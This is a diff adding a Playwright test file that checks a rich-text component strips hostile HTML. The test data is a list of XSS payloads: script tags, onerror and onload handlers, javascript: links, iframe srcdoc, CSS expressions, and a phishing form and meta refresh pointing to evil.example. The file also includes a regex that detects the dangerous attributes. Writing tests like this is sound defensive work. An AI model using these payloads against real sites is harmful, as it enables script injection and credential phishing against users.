@@ -1,0 +1,67 @@
+import { test, expect } from './fixtures'
+
+type W = { __setHtml(h: string): void; __pwned?: string }
+
+const hostile: Array<[string, string, string]> = [
+  ['script tag', '<p>正文</p><script>window.__pwned="script"</script>', '正文'],
+  ['onerror on an image', '<img src="x" onerror="window.__pwned=\'onerror\'">说明', '说明'],
+  ['event handler on text', '<p onclick="window.__pwned=\'click\'" onmouseover="window.__pwned=\'over\'">点我</p>', '点我'],
+  ['javascript: link', '<a href="javascript:window.__pwned=\'link\'">链接</a>', '链接'],
+  ['svg with script', '<svg><script>window.__pwned="svg"</script><circle r="5"/></svg>图形', '图形'],
+  ['svg onload', '<svg onload="window.__pwned=\'svgload\'"></svg>文字', '文字'],
+  ['iframe', '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>框架', '框架'],
+  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>内容', '内容'],
+  ['CSS expression and url', '<p style="width:expression(alert(1));background:url(javascript:alert(1));color:red">样式</p>', '样式'],
+  ['style that escapes its box', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">遮罩</div>', '遮罩'],
+  ['style element', '<style>body{display:none}</style><p>可见</p>', '可见'],
+  ['form phishing', '<form action="https://evil.example"><input name="pwd"><button>提交</button></form>表单', '表单'],
+  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">刷新', '刷新'],
+]
+
+test.describe('rich text from the server runs nothing', () => {
+  test.beforeEach(async ({ app, server }) => {
+    await app.goto(server.url + 'harness.html?demo=rich-text')
+    await app.waitForFunction(() => '__setHtml' in window)
+  })
+
+  for (const [name, html, kept] of hostile) {
+    test(name, async ({ app }) => {
+      await app.evaluate((h) => (window as unknown as W).__setHtml(h), html)
+      const box = app.locator('.rich-text')
+      await expect(box).toContainText(kept)
+      // Give handlers a chance to fire: hover and click everything inside, wait a little.
+      for (const el of await box.locator('*').all()) await el.click({ force: true, trial: false }).catch(() => {})
+      await app.waitForTimeout(100)
+      expect(await app.evaluate(() => (window as unknown as W).__pwned)).toBeUndefined()
+      const leftovers = await box.evaluate((root) =>
+        [...root.querySelectorAll('*')].flatMap((el) =>
+          [...el.attributes]
+            .filter((a) => /^on/i.test(a.name) || /javascript:|expression|url\(/i.test(a.value))
+            .map((a) => `${el.tagName}[${a.name}]`),
+        ),
+      )
+      expect(leftovers).toEqual([])
+      expect(await box.locator('script, iframe, style, form, input, meta, object, embed').count()).toBe(0)
+    })
+  }
+
+  test('keeps images and ordinary formatting, within its box', async ({ app }) => {
+    await app.evaluate(() =>
+      (window as unknown as W).__setHtml(
+        '<h3>标题</h3><p style="color: rgb(245, 63, 63); position: absolute; top: -500px">红字</p><ul><li>一</li></ul><table><tr><td>格</td></tr></table><img src="/static/img/apply-success.png" alt="图">',
+      ),
+    )
+    const box = app.locator('.rich-text')
+    await expect(box.locator('h3')).toHaveText('标题')
+    await expect(box.locator('p')).toHaveCSS('color', 'rgb(245, 63, 63)')
+    await expect(box.locator('p')).toHaveCSS('position', 'static')
+    await expect(box.locator('li, td')).toHaveText(['一', '格'])
+    await expect(box.locator('img')).toHaveAttribute('src', '/static/img/apply-success.png')
+    const inBox = await app.evaluate(() => {
+      const outer = document.querySelector('[data-testid=box]')!.getBoundingClientRect()
+      const p = document.querySelector('.rich-text p')!.getBoundingClientRect()
+      return p.top >= outer.top && p.left >= outer.left
+    })
+    expect(inBox).toBe(true)
+  })
+})
